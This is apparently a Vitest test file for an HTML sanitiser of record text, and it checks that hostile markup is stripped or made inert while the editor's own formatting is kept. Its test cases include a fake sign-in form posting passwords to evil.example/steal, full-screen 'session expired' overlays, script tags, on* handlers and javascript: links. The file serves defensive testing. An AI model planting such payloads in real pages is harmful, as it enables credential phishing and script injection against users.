// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import DOMPurify from 'dompurify'
import { keptStyle, sanitizeRecordHtml } from './sanitize'

/** The sanitised text as the screen would hold it. */
function shown(html: string) {
  const box = document.createElement('div')
  box.innerHTML = sanitizeRecordHtml(html)
  const all = [...box.querySelectorAll('*')]
  return {
    html: box.innerHTML,
    text: box.textContent ?? '',
    tags: [...new Set(all.map((e) => e.tagName.toLowerCase()))],
    attributes: [...new Set(all.flatMap((e) => e.getAttributeNames()))],
    styles: all.map((e) => e.getAttribute('style')).filter((s): s is string => s !== null),
  }
}

const CONTROLS = ['form', 'input', 'button', 'select', 'option', 'textarea', 'label', 'fieldset']
const OVERLAY = [
  'position',
  'inset',
  'z-index',
  'top',
  'bottom',
  'left',
  'right',
  'transform',
  'translate',
  'width',
  'height',
]
const properties = (style: string) => style.split(';').map((d) => d.split(':')[0].trim())

describe('a hostile record text', () => {
  it.each([
    [
      'a fake sign-in form',
      '<form action="https://evil.example/steal" method="post"><p>Your session expired. Sign in again:</p>' +
        '<label>E-mail <input name="login" placeholder="E-mail"></label><input type="password" name="password">' +
        '<button type="submit" formaction="https://evil.example/x">Sign In</button></form>',
      'Your session expired. Sign in again:E-mail Sign In',
    ],
    [
      'a full-screen overlay',
      '<div style="position: fixed; inset: 0; z-index: 99999; background-color: #fff">Session expired</div>',
      'Session expired',
    ],
    [
      'an overlay by its sides and a transform',
      '<div style="POSITION:absolute;top:0;left:0;right:0;bottom:0;width:100vw;height:100vh;transform:translate(0,-50%)">x</div>',
      'x',
    ],
    [
      'an overlay through the app’s own classes and ids',
      '<div class="glass-pane" id="kelmor-app">x</div>',
      'x',
    ],
    ['a style sheet', '<style>body { display: none }</style><p>x</p>', 'x'],
    ['an open dialog', '<dialog open><p>Sign in</p></dialog>', 'Sign in'],
    ['a popover', '<div popover="manual">x</div>', 'x'],
    [
      'a choice and a text box',
      '<select><option>one</option></select><textarea>typed</textarea>',
      'onetyped',
    ],
    ['a script', '<p>a</p><script>window.hit = 1</script>', 'a'],
    ['an on* handler', '<img src="x" onerror="window.hit = 2"><p onclick="window.hit = 3">b</p>', 'b'],
    [
      'a javascript: link',
      '<a href="JaVaScRiPt:window.hit=4">c</a><a href=" javascript:alert(1)">d</a>',
      'cd',
    ],
    [
      'an image map whose area would move the app',
      '<img src="data:image/png;base64,AA==" usemap="#m"><map name="m"><area href="#!/login/logout" shape="rect" coords="0,0,999,999"></map>',
      '',
    ],
    [
      'styles with addresses, forced values and a negative indent',
      '<p style="background-color: url(javascript:x); color: red !important; margin-left: -999px">e</p>',
      'e',
    ],
  ])('%s is shown as inert text or dropped', (_what, html, text) => {
    const result = shown(html)
    expect(result.tags.filter((t) => CONTROLS.includes(t))).toEqual([])
    expect(result.tags).not.toContain('script')
    expect(result.tags).not.toContain('style')
    expect(result.tags).not.toContain('dialog')
    expect(result.tags).not.toContain('area')
    expect(result.attributes.filter((a) => a.startsWith('on'))).toEqual([])
    expect(result.attributes).not.toContain('class')
    expect(result.attributes).not.toContain('id')
    expect(result.attributes).not.toContain('popover')
    expect(result.attributes).not.toContain('usemap')
    expect(result.attributes).not.toContain('formaction')
    expect(result.html).not.toMatch(/javascript:/i)
    expect(result.styles.flatMap(properties).filter((p) => OVERLAY.includes(p))).toEqual([])
    expect(result.text).toBe(text)
  })
})

describe("the editor's own markup", () => {
  it.each([
    ['alignment', '<p style="text-align: center">a</p><p style="text-align: justify">b</p>'],
    ['indent', '<p style="margin-left: 50px">a</p><h2 style="margin-left: 25px; text-align: right">b</h2>'],
    ['an indent in other units', '<p style="margin-left: 2em">a</p>'],
    ['lists', '<ul><li><p>a</p></li></ul><ol><li><p>b</p><ol><li><p>c</p></li></ol></li></ol>'],
    ['links', '<p><a rel="noopener noreferrer nofollow" href="https://example.com/a?b=1">x</a></p>'],
    ['mail and phone links', '<p><a href="mailto:jan@example.com">m</a> <a href="tel:+420123">t</a></p>'],
    [
      'marks and blocks',
      '<p><strong>b</strong> <em>i</em> <s>s</s> <u>u</u> <code>c</code><br>n</p><blockquote><p>q</p></blockquote><hr><pre><code>x</code></pre>',
    ],
    [
      'colours',
      '<p><span style="color: #ff0000">r</span> <span style="background-color: rgb(0, 0, 255)">b</span></p>',
    ],
    ['an image', '<p><img src="data:image/png;base64,AA==" alt="logo"></p>'],
  ])('%s is kept as written', (_what, html) => {
    expect(sanitizeRecordHtml(html)).toBe(html)
  })
})

describe('kept style declarations', () => {
  it.each([
    ['text-align: center; position: fixed', 'text-align: center'],
    ['Margin-Left: 25PX', 'margin-left: 25px'],
    ['margin-left: calc(100vw - 1px)', ''],
    ['color: red; color: var(--x)', 'color: red'],
    [
      'font-weight: bold; font-style: italic; text-decoration: underline line-through',
      'font-weight: bold; font-style: italic; text-decoration: underline line-through',
    ],
    ['color: "x; position: fixed"', ''],
    ['', ''],
  ])('%j keeps %j', (style, kept) => {
    expect(keptStyle(style)).toBe(kept)
  })

  it('leave the sanitising of other texts as it is', () => {
    sanitizeRecordHtml('<p>warm up</p>')
    expect(DOMPurify.sanitize('<p style="position: fixed" class="c">x</p>')).toBe(
      '<p style="position: fixed" class="c">x</p>',
    )
  })
})
